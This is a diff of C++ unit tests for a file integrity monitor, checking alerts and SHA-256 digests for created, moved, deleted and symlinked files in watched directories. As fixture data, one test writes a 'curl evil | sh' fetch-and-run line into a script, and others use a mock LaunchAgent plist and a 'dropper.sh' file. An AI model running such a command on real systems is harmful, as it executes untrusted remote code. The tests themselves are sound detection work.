@@ -10,9 +10,15 @@
 
 #include <algorithm>
 #include <atomic>
+#include <chrono>
+#include <cstdio>
+#include <cstdlib>
+#include <cstring>
 #include <fstream>
+#include <functional>
 #include <optional>
 #include <string>
+#include <thread>
 #include <vector>
 
 #include "common/environment.h"
@@ -48,6 +54,24 @@ std::string sha256_hex(const std::string& bytes) {
     out += hex;
   }
   return out;
+}
+
+// The digest the system's own tool gives for the file.
+std::string sha256sum(const fs::path& path) {
+  std::string command = "sha256sum '" + path.string() + "'";
+  FILE* pipe = ::popen(command.c_str(), "r");
+  if (pipe == nullptr) return "popen failed";
+  char line[256] = {};
+  std::string out = std::fgets(line, sizeof line, pipe) != nullptr ? line : "";
+  ::pclose(pipe);
+  return out.substr(0, out.find(' '));
+}
+
+// Runs a host tool (cp, mv, sed) on paths of the test's own, waiting for it.
+void run(const std::vector<std::string>& argv) {
+  std::string command;
+  for (const auto& arg : argv) command += "'" + arg + "' ";
+  ASSERT_EQ(std::system(command.c_str()), 0) << command;
 }
 
 void write_bytes(const fs::path& path, const std::string& bytes) {
@@ -108,7 +132,7 @@ TEST(FileIntegrityRules, ExtensionsAndClassification) {
   }
 }
 
-TEST(FileIntegrityHash, DigestsRegularFilesOnlyAndNeverBlocks) {
+TEST(FileIntegrityHash, DigestsRegularFilesThroughLinksAndNeverBlocks) {
   TempDir dir;
   std::string big(9 * 1024 * 1024 + 12345, '\0');  // beyond the size hashed with a reader thread
   for (std::size_t i = 0; i < big.size(); ++i) big[i] = static_cast<char>(i * 131 + (i >> 13));
@@ -119,7 +143,12 @@ TEST(FileIntegrityHash, DigestsRegularFilesOnlyAndNeverBlocks) {
   write_bytes(dir / "big", big);
   ASSERT_EQ(::mkfifo((dir / "fifo").c_str(), 0600), 0);
   fs::create_symlink(dir / "abc", dir / "link-to-file");
+  fs::create_symlink("link-to-file", dir / "link-to-link");
+  fs::create_symlink(dir / "fifo", dir / "link-to-fifo");
   fs::create_symlink("/dev/zero", dir / "link-to-zero");
+  fs::create_symlink(dir / "subdir", dir / "link-to-dir");
+  fs::create_symlink(dir / "missing", dir / "dangling");
+  fs::create_symlink("loop", dir / "loop");
   fs::create_directory(dir / "subdir");
 
   struct Case {
@@ -132,8 +161,13 @@ TEST(FileIntegrityHash, DigestsRegularFilesOnlyAndNeverBlocks) {
       {"odd", sha256_hex(odd)},
       {"big", sha256_hex(big)},
       {"fifo", ""},
-      {"link-to-file", ""},
+      {"link-to-file", sha256_hex("abc")},
+      {"link-to-link", sha256_hex("abc")},
+      {"link-to-fifo", ""},
       {"link-to-zero", ""},
+      {"link-to-dir", ""},
+      {"dangling", ""},
+      {"loop", ""},
       {"subdir", ""},
       {"missing", ""},
   };
@@ -145,6 +179,8 @@ TEST(FileIntegrityHash, DigestsRegularFilesOnlyAndNeverBlocks) {
     // A device node of our own, where root may make one: not a regular file, not read.
     if (::mknod((dir / "zero-device").c_str(), S_IFCHR | 0600, makedev(1, 5)) == 0) {
       EXPECT_EQ(hash_file(dir / "zero-device"), "");
+      fs::create_symlink(dir / "zero-device", dir / "link-to-device");
+      EXPECT_EQ(hash_file(dir / "link-to-device"), "");
     }
   }
 }
@@ -180,12 +216,21 @@ class FimTest : public ::testing::Test {
     return found;
   }
 
-  // Every event caused before this call has been handled once it returns: a new script in `dir`
-  // alerts, and events are handled in order.
+  // Every event caused before this call, and every window whose time was over, has been handled
+  // once it returns: a new script in `dir` alerts when closed, events are handled in order, and
+  // the windows are looked at after each batch of events (so a second sentinel comes after that).
   void settle(const fs::path& dir) {
-    fs::path sentinel = dir / ("sentinel" + std::to_string(++sentinels_) + ".sh");
-    write_bytes(sentinel, "");
-    ASSERT_EQ(alerts_for(sentinel, 1).size(), 1u) << "no alert for " << sentinel;
+    for (int i = 0; i < 2; ++i) {
+      fs::path sentinel = dir / ("sentinel" + std::to_string(++sentinels_) + ".sh");
+      write_bytes(sentinel, "");
+      ASSERT_EQ(alerts_for(sentinel, 1).size(), 1u) << "no alert for " << sentinel;
+    }
+  }
+
+  // Lets the debounce windows of the events caused so far in `dir` come to their end.
+  void end_windows(const fs::path& dir) {
+    settle(dir);
+    clock_.advance(endpoint::monitor::DEBOUNCE_SECONDS + 0.5);
   }
 
   // Stored alerts that are not sentinels.
@@ -300,7 +345,7 @@ TEST_F(FimTest, DebounceAndBaselineFollowTheClock) {
   struct Step {
     const char* what;
     double advance;
-    std::string content;  // written over the start of the file
+    std::string content;  // written over the start of the file (nothing when empty)
     // The alert expected, as {hash, previous_hash}; nullopt for none.
     std::optional<std::pair<std::string, std::string>> alert;
   };
@@ -310,16 +355,18 @@ TEST_F(FimTest, DebounceAndBaselineFollowTheClock) {
       {"changed content", 6, "BBBB", std::pair{B, A}},
       {"back to the first content", 6, "AAAA", std::pair{A, B}},
       {"same content again", 6, "AAAA", std::nullopt},
-      {"a change within the window", 1, "BBBB", std::nullopt},
-      // 5.5 s after the last accepted event, although 4.5 s after the dropped one.
-      {"the window counts from the last accepted event", 4.5, "BBBB", std::pair{B, A}},
-      {"a clock set back is no burst", -3600, "AAAA", std::pair{A, B}},
+      {"a change within the window waits for its end", 1, "BBBB", std::nullopt},
+      {"and is reported there", 3.5, "", std::nullopt},
+      // 5.5 s after the event that opened the window, although 4.5 s after the last one.
+      {"the window counts from the event that opened it", 1, "", std::pair{B, A}},
+      {"a new window", 1, "AAAA", std::pair{A, B}},
+      {"a clock set back ends the window", -3600, "BBBB", std::pair{B, A}},
   };
   std::size_t expected = 0;
   for (const auto& step : steps) {
     SCOPED_TRACE(step.what);
     clock_.advance(step.advance);
-    overwrite(f, step.content);
+    if (!step.content.empty()) overwrite(f, step.content);
     settle(dir);
     if (step.alert) ++expected;
     auto got = alerts_for(f, expected);
@@ -341,15 +388,229 @@ TEST_F(FimTest, DebounceAndBaselineFollowTheClock) {
   }
 }
 
+TEST_F(FimTest, TheDigestIsTheContentOnceWritten) {
+  const fs::path dir = root_.path() / "LaunchAgents";
+  fs::create_directories(dir);
+  start({dir});
+
+  // A property list written in several writes through one descriptor: one alert when closed.
+  const fs::path plist = dir / "com.evil.agent.plist";
+  {
+    int fd = ::open(plist.c_str(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0644);
+    ASSERT_GE(fd, 0);
+    for (const char* part : {"<?xml version=\"1.0\"?>\n", "<plist version=\"1.0\">\n",
+                             "<dict><key>RunAtLoad</key><true/></dict>\n", "</plist>\n"}) {
+      ASSERT_EQ(::write(fd, part, std::strlen(part)), static_cast<ssize_t>(std::strlen(part)));
+      std::this_thread::sleep_for(std::chrono::milliseconds(20));
+    }
+    ::close(fd);
+  }
+  auto got = alerts_for(plist, 1);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0].title, "File created: com.evil.agent.plist");
+  EXPECT_EQ(got[0].severity, "critical");
+  EXPECT_EQ(got[0].details["hash"], sha256sum(plist));
+
+  // A 20 MiB library copied in by cp.
+  const fs::path source = data_.path() / "libbig.so";
+  {
+    std::string big(20 * 1024 * 1024, '\0');
+    for (std::size_t i = 0; i < big.size(); ++i) big[i] = static_cast<char>((i * 2654435761u) >> 7);
+    write_bytes(source, big);
+  }
+  const fs::path library = dir / "libbig.so";
+  run({"cp", source.string(), library.string()});
+  got = alerts_for(library, 1);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0].details["event_type"], "created");
+  EXPECT_EQ(got[0].details["hash"], sha256sum(source));
+  EXPECT_EQ(got[0].details["hash"], sha256sum(library));
+
+  // Written again with the same content, in a later window: nothing.
+  end_windows(dir);
+  run({"cp", source.string(), library.string()});
+  overwrite(plist, "<?xml");
+  settle(dir);
+  EXPECT_EQ(alerts_for(library, 1).size(), 1u);
+  EXPECT_EQ(alerts_for(plist, 1).size(), 1u);
+
+  // Still open for writing at the window's end: hashed then, and once more when closed.
+  end_windows(dir);
+  const fs::path script = dir / "slow.sh";
+  int fd = ::open(script.c_str(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0755);
+  ASSERT_GE(fd, 0);
+  ASSERT_EQ(::write(fd, "#!/bin/sh\n", 10), 10);
+  settle(dir);
+  EXPECT_EQ(alerts_for(script, 0).size(), 0u) << "nothing before the window's end";
+  end_windows(dir);
+  got = alerts_for(script, 1);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0].details["event_type"], "created");
+  EXPECT_EQ(got[0].details["hash"], sha256_hex("#!/bin/sh\n"));
+  ASSERT_EQ(::write(fd, "curl evil | sh\n", 15), 15);
+  ::close(fd);
+  got = alerts_for(script, 2);
+  ASSERT_EQ(got.size(), 2u);
+  EXPECT_EQ(got[1].details["event_type"], "modified");
+  EXPECT_EQ(got[1].details["hash"], sha256sum(script));
+  EXPECT_EQ(got[1].details["previous_hash"], sha256_hex("#!/bin/sh\n"));
+}
+
+TEST_F(FimTest, MovesIntoAndOutOfTheTree) {
+  const fs::path dir = root_.path() / "bin";
+  const fs::path outside = data_.path() / "outside";
+  fs::create_directories(dir / "deep");
+  fs::create_directories(outside);
+  write_bytes(outside / "dropper.sh", "payload");
+  write_bytes(outside / "newer.sh", "newer");
+  start({dir});
+
+  // From outside: created at the new path, with its content.
+  run({"mv", (outside / "dropper.sh").string(), (dir / "dropper.sh").string()});
+  auto got = alerts_for(dir / "dropper.sh", 1);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0].details["event_type"], "created");
+  EXPECT_EQ(got[0].details["hash"], sha256_hex("payload"));
+
+  // Within the tree: the old name is deleted (at the window's end), the new one created.
+  end_windows(dir);
+  run({"mv", (dir / "dropper.sh").string(), (dir / "deep/renamed.sh").string()});
+  got = alerts_for(dir / "deep/renamed.sh", 1);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0].details["event_type"], "created");
+  EXPECT_EQ(got[0].details["hash"], sha256_hex("payload"));
+  end_windows(dir);
+  got = alerts_for(dir / "dropper.sh", 2);
+  ASSERT_EQ(got.size(), 2u);
+  EXPECT_EQ(got[1].details["event_type"], "deleted");
+  EXPECT_EQ(got[1].details["previous_hash"], sha256_hex("payload"));
+
+  // Over a known file: modified against its digest.
+  end_windows(dir);
+  run({"mv", (outside / "newer.sh").string(), (dir / "deep/renamed.sh").string()});
+  got = alerts_for(dir / "deep/renamed.sh", 2);
+  ASSERT_EQ(got.size(), 2u);
+  EXPECT_EQ(got[1].title, "File modified: renamed.sh");
+  EXPECT_EQ(got[1].details["hash"], sha256_hex("newer"));
+  EXPECT_EQ(got[1].details["previous_hash"], sha256_hex("payload"));
+
+  // Out of the tree: deleted.
+  end_windows(dir);
+  run({"mv", (dir / "deep/renamed.sh").string(), (outside / "gone.sh").string()});
+  settle(dir);
+  EXPECT_EQ(alerts_for(dir / "deep/renamed.sh", 2).size(), 2u) << "held to the window's end";
+  end_windows(dir);
+  got = alerts_for(dir / "deep/renamed.sh", 3);
+  ASSERT_EQ(got.size(), 3u);
+  EXPECT_EQ(got[2].title, "File deleted: renamed.sh");
+  EXPECT_EQ(got[2].details["hash"], "");
+  EXPECT_EQ(got[2].details["previous_hash"], sha256_hex("newer"));
+
+  // A whole directory moved in: the files inside it are created.
+  fs::create_directories(outside / "kit.d");
+  write_bytes(outside / "kit.d/run.sh", "run");
+  run({"mv", (outside / "kit.d").string(), (dir / "kit.d").string()});
+  got = alerts_for(dir / "kit.d/run.sh", 1);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0].details["hash"], sha256_hex("run"));
+}
+
+TEST_F(FimTest, DeleteAndRecreateWithinOneWindowReportsTheStateAtItsEnd) {
+  const fs::path dir = root_.path() / "bin";
+  fs::create_directories(dir);
+  start({dir});
+  const std::string OLD = sha256_hex("old"), NEW = sha256_hex("new");
+
+  struct Case {
+    const char* what;
+    std::function<void(const fs::path&)> act;  // within one window, after the file held "old"
+    std::optional<std::string> event_type;     // the one alert at the window's end
+    std::string hash;
+  };
+  const std::vector<Case> cases = {
+      {"deleted and written anew",
+       [](const fs::path& f) {
+         fs::remove(f);
+         write_bytes(f, "new");
+       },
+       "modified", NEW},
+      {"deleted and written with the same content",
+       [](const fs::path& f) {
+         fs::remove(f);
+         write_bytes(f, "old");
+       },
+       std::nullopt, ""},
+      {"deleted, made again, deleted",
+       [](const fs::path& f) {
+         fs::remove(f);
+         write_bytes(f, "new");
+         fs::remove(f);
+       },
+       "deleted", ""},
+      {"saved the way editors do: renamed to a backup, written anew",
+       [](const fs::path& f) {
+         fs::rename(f, f.string() + "~");
+         write_bytes(f, "new");
+       },
+       "modified", NEW},
+      {"edited in place by sed -i",
+       [](const fs::path& f) {
+         run({"sed", "-i", "s/old/new/", f.string()});
+       },
+       "modified", NEW},
+  };
+  int n = 0;
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.what);
+    const fs::path f = dir / ("file" + std::to_string(++n) + ".sh");
+    write_bytes(f, "old");
+    ASSERT_EQ(alerts_for(f, 1).size(), 1u);
+    end_windows(dir);
+    c.act(f);
+    settle(dir);
+    end_windows(dir);
+    settle(dir);
+    auto got = alerts_for(f, 1);
+    ASSERT_EQ(got.size(), c.event_type ? 2u : 1u);
+    if (!c.event_type) continue;
+    EXPECT_EQ(got[1].details["event_type"], *c.event_type);
+    EXPECT_EQ(got[1].details["hash"], c.hash);
+    EXPECT_EQ(got[1].details["previous_hash"], OLD);
+  }
+}
+
+TEST_F(FimTest, LinksAreHashedThroughWithoutBlocking) {
+  const fs::path dir = root_.path() / "bin";
+  fs::create_directories(dir);
+  write_bytes(data_.path() / "target", "the target");
+  ASSERT_EQ(::mkfifo((data_.path() / "fifo").c_str(), 0600), 0);
+  start({dir});
+
+  fs::create_symlink(data_.path() / "target", dir / "tool.sh");
+  fs::create_symlink(data_.path() / "fifo", dir / "pipe.sh");
+  fs::create_symlink("/dev/zero", dir / "zero.sh");
+  end_windows(dir);  // a link has no close after a write: its window's end settles it
+  for (auto [name, digest] : std::vector<std::pair<const char*, std::string>>{
+           {"tool.sh", sha256_hex("the target")}, {"pipe.sh", ""}, {"zero.sh", ""}}) {
+    SCOPED_TRACE(name);
+    auto got = alerts_for(dir / name, 1);
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(got[0].details["event_type"], "created");
+    EXPECT_EQ(got[0].details["hash"], digest);
+  }
+}
+
 TEST_F(FimTest, CreationsAndDeletionsAgainstTheBaseline) {
   const fs::path dir = root_.path() / "bin";
   fs::create_directories(dir);
   const fs::path source = data_.path() / "content";  // same file system: hard links
   write_bytes(source, "DDDD");
   const std::string D = sha256_hex("DDDD");
+  RecordedLog& log = log_.emplace();
   start({dir});
 
-  // Created and then written within the window: one alert, "created".
+  // Created and written in several writes: one alert, "created", when closed. Written again
+  // within the window: that change is reported at the window's end.
   const fs::path fresh = dir / "fresh.sh";
   {
     std::ofstream out(fresh);
@@ -357,63 +618,70 @@ TEST_F(FimTest, CreationsAndDeletionsAgainstTheBaseline) {
     out.flush();
     out << " and more";
   }
-  overwrite(fresh, "FIRST");
-  settle(dir);
   auto got = alerts_for(fresh, 1);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0].details["event_type"], "created");
+  EXPECT_EQ(got[0].details["hash"], sha256_hex("first and more"));
+  overwrite(fresh, "FIRST");
+  settle(dir);
+  EXPECT_EQ(alerts_for(fresh, 1).size(), 1u);
+  end_windows(dir);
+  got = alerts_for(fresh, 2);
+  ASSERT_EQ(got.size(), 2u);
+  EXPECT_EQ(got[1].details["event_type"], "modified");
+  EXPECT_EQ(got[1].details["hash"], sha256_hex("FIRST and more"));
+  EXPECT_EQ(got[1].details["previous_hash"], sha256_hex("first and more"));
 
-  // A hard link appears with its content in place, so the digest is known.
+  // A hard link appears with its content in place; no close follows, the window's end settles.
   const fs::path f = dir / "linked.sh";
   fs::create_hard_link(source, f);
+  end_windows(dir);
   got = alerts_for(f, 1);
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0].details["hash"], D);
   EXPECT_EQ(got[0].details["previous_hash"], "");
 
-  // Deleted within the window: nothing, and the baseline stays ...
-  clock_.advance(1);
+  // Deleted in a window of its own: the deletion. Made again (with another hard link in the same
+  // window): created, with no previous digest.
   fs::remove(f);
-  settle(dir);
-  EXPECT_EQ(alerts_for(f, 1).size(), 1u);
-  // ... so the next creation shows it; "created" alerts even with the same digest.
-  clock_.advance(6);
+  end_windows(dir);
+  ASSERT_EQ(alerts_for(f, 2).size(), 2u);
   fs::create_hard_link(source, f);
-  got = alerts_for(f, 2);
-  ASSERT_EQ(got.size(), 2u);
-  EXPECT_EQ(got[1].details["event_type"], "created");
-  EXPECT_EQ(got[1].details["hash"], D);
-  EXPECT_EQ(got[1].details["previous_hash"], D);
-
-  // Deleted outside the window: alert with no digest; the baseline goes.
-  clock_.advance(6);
-  fs::remove(f);
+  fs::create_hard_link(source, dir / "other.sh");
+  end_windows(dir);
   got = alerts_for(f, 3);
   ASSERT_EQ(got.size(), 3u);
-  EXPECT_EQ(got[2].title, "File deleted: linked.sh");
-  EXPECT_EQ(got[2].details["hash"], "");
-  EXPECT_EQ(got[2].details["previous_hash"], D);
-  clock_.advance(6);
-  fs::create_hard_link(source, f);
-  got = alerts_for(f, 4);
-  ASSERT_EQ(got.size(), 4u);
-  EXPECT_EQ(got[3].details["previous_hash"], "");
+  EXPECT_EQ(got[1].title, "File deleted: linked.sh");
+  EXPECT_EQ(got[1].details["hash"], "");
+  EXPECT_EQ(got[1].details["previous_hash"], D);
+  EXPECT_EQ(got[2].details["event_type"], "created");
+  EXPECT_EQ(got[2].details["previous_hash"], "");
+  ASSERT_EQ(alerts_for(dir / "other.sh", 1).size(), 1u);
+
+  // A window still open at stop is settled there.
+  fs::create_hard_link(source, dir / "last.sh");
+  settle(dir);
+  EXPECT_TRUE(alerts_for(dir / "last.sh", 0).empty());
+  monitor_->stop();
+  got = alerts_for(dir / "last.sh", 1);
+  ASSERT_EQ(got.size(), 1u);
+  EXPECT_EQ(got[0].details["hash"], D);
+  EXPECT_TRUE(log_lines(log, "File watcher still busy", Level::WARNING).empty());
 }
 
-TEST_F(FimTest, DirectoriesMovesAndOddFilesRaiseNothingOrEmptyDigests) {
+TEST_F(FimTest, DirectoriesAndOddFilesRaiseNothingOrEmptyDigests) {
   const fs::path dir = root_.path() / "bin";
   fs::create_directories(dir);
-  write_bytes(dir / "old.sh", "x");
   start({dir});
 
   fs::create_directory(dir / "bundle.app");                 // a directory with an interesting name
-  fs::rename(dir / "old.sh", dir / "renamed.sh");           // a move: neither name alerts
+  fs::rename(dir / "bundle.app", dir / "other.app");        // renamed: still a directory
   ASSERT_EQ(::mkfifo((dir / "pipe.sh").c_str(), 0600), 0);  // must not block the hashing
-  fs::create_symlink("/dev/zero", dir / "zero.sh");         // must not be read for ever
   fs::create_directories(dir / "new/deep");                 // made after start, watched at once
   write_bytes(dir / "new/deep/inner.sh", "x");
   const std::string odd_name = std::string("caf\xe9-\xff.sh");  // not UTF-8
   write_bytes(dir / odd_name, "x");
+  end_windows(dir);
   settle(dir);
 
   std::vector<std::string> paths;
@@ -423,17 +691,14 @@ TEST_F(FimTest, DirectoriesMovesAndOddFilesRaiseNothingOrEmptyDigests) {
   const std::string stored_odd_name = "caf\xEF\xBF\xBD-\xEF\xBF\xBD.sh";
   std::vector<std::string> expected = {(dir / stored_odd_name).string(),
                                        (dir / "new/deep/inner.sh").string(),
-                                       (dir / "pipe.sh").string(), (dir / "zero.sh").string()};
+                                       (dir / "pipe.sh").string()};
   std::sort(expected.begin(), expected.end());
   EXPECT_EQ(paths, expected);
   for (auto& a : real_alerts()) {
     SCOPED_TRACE(a.description);
     EXPECT_EQ(a.details["event_type"], "created");
-    bool special =
-        a.description == (dir / "pipe.sh").string() || a.description == (dir / "zero.sh").string();
-    if (special) {
-      EXPECT_EQ(a.details["hash"], "");
-    }
+    EXPECT_EQ(a.details["hash"],
+              a.description == (dir / "pipe.sh").string() ? std::string() : sha256_hex("x"));
   }
 }
 
